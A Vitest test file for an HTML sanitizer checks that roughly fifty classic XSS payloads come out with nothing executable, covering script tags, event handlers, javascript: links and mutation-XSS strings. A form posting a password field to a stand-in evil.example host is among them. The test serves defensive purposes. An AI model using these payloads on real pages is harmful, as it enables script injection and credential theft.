import { describe, expect, it } from 'vitest'
import { safeStyle, sanitizeHtml } from './sanitize-html'

/** Elements that can run, load or submit something, or re-parse their content differently. */
const FORBIDDEN_ELEMENTS =
  'script, iframe, frame, frameset, object, embed, applet, svg, math, form, input, button, textarea, select, meta, base, link, style, template, noscript, xmp, video, audio, source, details, marquee, isindex, body, html'

const LINK = /^https?:\/\//i
const PICTURE = /^(?:https?:\/\/|data:image\/)/i

/** Everything in the output that could run: what the checks below may not find. */
function executableParts(html: string): string[] {
  const holder = document.createElement('template')
  holder.innerHTML = html
  const found: string[] = []
  for (const element of holder.content.querySelectorAll(FORBIDDEN_ELEMENTS)) found.push(`<${element.localName}>`)
  for (const element of holder.content.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      if (name.startsWith('on')) found.push(`${name}=`)
      if (['action', 'formaction', 'srcdoc', 'srcset', 'xlink:href', 'background', 'data', 'poster'].includes(name)) found.push(`${name}=`)
      if (name === 'href' && !LINK.test(value)) found.push(`href=${value}`)
      if (name === 'src' && !PICTURE.test(value)) found.push(`src=${value}`)
      if (name === 'style' && /url\(|expression|behavior|binding|javascript|position/i.test(value)) found.push(`style=${value}`)
    }
  }
  return found
}

// The classics of filter-evasion lists: every one must come out without anything that runs.
const HOSTILE: ReadonlyArray<[string, string]> = [
  ['a script element', '<p>公告</p><script>alert(1)</script>'],
  ['a script with odd casing and attributes', '<ScRiPt type="text/javascript" src="https://evil.example/x.js"></sCrIpT>'],
  ['an error handler on a picture', '<img src=x onerror=alert(1)>'],
  ['a load handler on an allowed picture', '<img src="https://cdn.example.com/a.png" onload="alert(1)">'],
  ['a click handler on an allowed link', '<a href="https://www.example.com" onclick="alert(1)">链接</a>'],
  ['a javascript link', '<a href="javascript:alert(1)">领取</a>'],
  ['a javascript link in mixed case with blanks', '<a href="  JaVaScRiPt:alert(1)">领取</a>'],
  ['a javascript link with an encoded tab', '<a href="java&#x09;script:alert(1)">领取</a>'],
  ['a javascript link in character references', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
  ['a vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['an HTML data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a picture data link', '<a href="data:image/png;base64,iVBORw0KGgo=">x</a>'],
  ['an HTML data picture', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['a javascript picture', '<img src="javascript:alert(1)">'],
  ['a picture source set', '<img src="https://cdn.example.com/a.png" srcset="javascript:alert(1) 2x">'],
  ['an svg load handler', '<svg onload=alert(1)><circle r="1"/></svg>'],
  ['a script inside svg', '<svg><script>alert(1)</script></svg>'],
  ['an svg link', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">x</text></a></svg>'],
  ['an svg animation setting a link', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>'],
  ['math with a link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
  ['the math and style mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['the noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['the xmp mutation', '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>'],
  ['the comment mutation', '<p><!--</p><img src=x onerror=alert(1)>--></p>'],
  ['the svg and style mutation', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['a namespace confusion in a form', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  ['a javascript frame', '<iframe src="javascript:alert(1)"></iframe>'],
  ['a frame with its own document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['an object', '<object data="javascript:alert(1)"></object>'],
  ['an embed', '<embed src="javascript:alert(1)">'],
  ['a style with expression', '<div style="width: expression(alert(1))">x</div>'],
  ['a style with a javascript url', '<div style="background:url(javascript:alert(1))">x</div>'],
  ['a style with a tracking picture', '<p style="color:red;background-image:url(\'https://evil.example/t.png\')">x</p>'],
  ['a style with escapes', '<p style="background:u\\72l(javascript:alert(1))">x</p>'],
  ['a style binding', '<div style="behavior: url(x.htc); -moz-binding: url(https://evil.example/x.xml#xss)">x</div>'],
  ['a covering style', '<div style="position:fixed;top:0;left:0;width:100%;height:100%">点此登录</div>'],
  ['a style element', '<style>body{background:url(javascript:alert(1))}</style><p>x</p>'],
  ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="pwd" onfocus="alert(1)" autofocus><button formaction="javascript:alert(1)">提交</button></form>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['a base address', '<base href="javascript:alert(1)//"><a href="/x">x</a>'],
  ['a style sheet link', '<link rel="stylesheet" href="javascript:alert(1)">'],
  ['a body handler', '<body onload=alert(1)>x</body>'],
  ['a details toggle handler', '<details open ontoggle=alert(1)>x</details>'],
  ['a video source error', '<video><source onerror="alert(1)"></video>'],
  ['a marquee start handler', '<marquee onstart=alert(1)>x</marquee>'],
  ['an old index form', '<isindex action=javascript:alert(1) type=image>'],
  ['a table background', '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>'],
  ['a template with a script', '<template><script>alert(1)</script></template>'],
]

describe('sanitizeHtml: hostile markup', () => {
  it.each(['<img src=x onerror=alert(1)>', '<a href="javascript:alert(1)">x</a>', '<svg onload=alert(1)>', '<div style="background:url(x)">x</div>', '<iframe srcdoc="x"></iframe>'])(
    'is checked by a test that sees the danger in the raw %s',
    (html) => {
      expect(executableParts(html)).not.toEqual([])
    },
  )

  it.each(HOSTILE)('%s keeps nothing that runs', async (_case, html) => {
    const safe = await sanitizeHtml(html)
    expect(executableParts(safe)).toEqual([])
    expect(safe).not.toMatch(/alert\(1\)|msgbox/)
  })

  it.each(HOSTILE)('%s gives markup that stays the same when it is parsed again', async (_case, html) => {
    const safe = await sanitizeHtml(html)
    expect(await sanitizeHtml(safe)).toBe(safe)
  })
})

describe('sanitizeHtml: formatting', () => {
  it.each([
    ['bold text and a coloured span', '<p><b>粗体</b><strong>重要</strong><span style="color: rgb(255, 0, 0);">红色</span></p>', '<p><b>粗体</b><strong>重要</strong><span style="color: rgb(255, 0, 0)">红色</span></p>'],
    ['an ordered list', '<ol><li>一</li><li>二</li></ol>', '<ol><li>一</li><li>二</li></ol>'],
    ['paragraphs, a break and a centred block', '<div style="text-align:center;"><p>第一段</p><br><p>第二段</p></div>', '<div style="text-align: center"><p>第一段</p><br><p>第二段</p></div>'],
    ['a link, which opens outside the app', '<a href="https://www.example.com/rule.pdf">制度</a>', '<a href="https://www.example.com/rule.pdf" target="_blank" rel="noopener noreferrer">制度</a>'],
    ['a picture on the web', '<img src="https://cdn.example.com/a.png" alt="图">', '<img src="https://cdn.example.com/a.png" alt="图">'],
    ['a picture as data', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['a table', '<table><tbody><tr><td colspan="2">合计</td></tr></tbody></table>', '<table><tbody><tr><td colspan="2">合计</td></tr></tbody></table>'],
    ['the editor\'s own classes, no others', '<p class="ql-align-center van-overlay">居中</p>', '<p class="ql-align-center">居中</p>'],
    ['the text of a removed element', '<section><p>保留</p></section>', '<p>保留</p>'],
    ['nothing', '', ''],
  ])('keeps %s', async (_case, html, safe) => {
    expect(await sanitizeHtml(html)).toBe(safe)
  })

  it('keeps the harmless part of a hostile element', async () => {
    expect(await sanitizeHtml('<a href="javascript:alert(1)" style="color:red">领取</a>')).toBe('<a style="color: red">领取</a>')
    expect(await sanitizeHtml('<img src=x onerror=alert(1) alt="图">')).toBe('<img alt="图">')
  })
})

describe('safeStyle', () => {
  it.each([
    ['typographic declarations', 'color:#333;font-size:16px;font-weight:bold', 'color: #333; font-size: 16px; font-weight: bold'],
    ['colour functions', 'background-color: rgba(18, 148, 243, .5)', 'background-color: rgba(18, 148, 243, .5)'],
    ['a font list with quotes', 'font-family: "Microsoft YaHei", sans-serif', 'font-family: "Microsoft YaHei", sans-serif'],
    ['an unknown property', 'position:absolute;color:red', 'color: red'],
    ['any other function', 'color: red; width: calc(100% - 1px)', 'color: red'],
    ['an empty or broken declaration', ';color;:red;font-size:', ''],
  ])('keeps %s', (_case, style, kept) => {
    expect(safeStyle(style)).toBe(kept)
  })
})
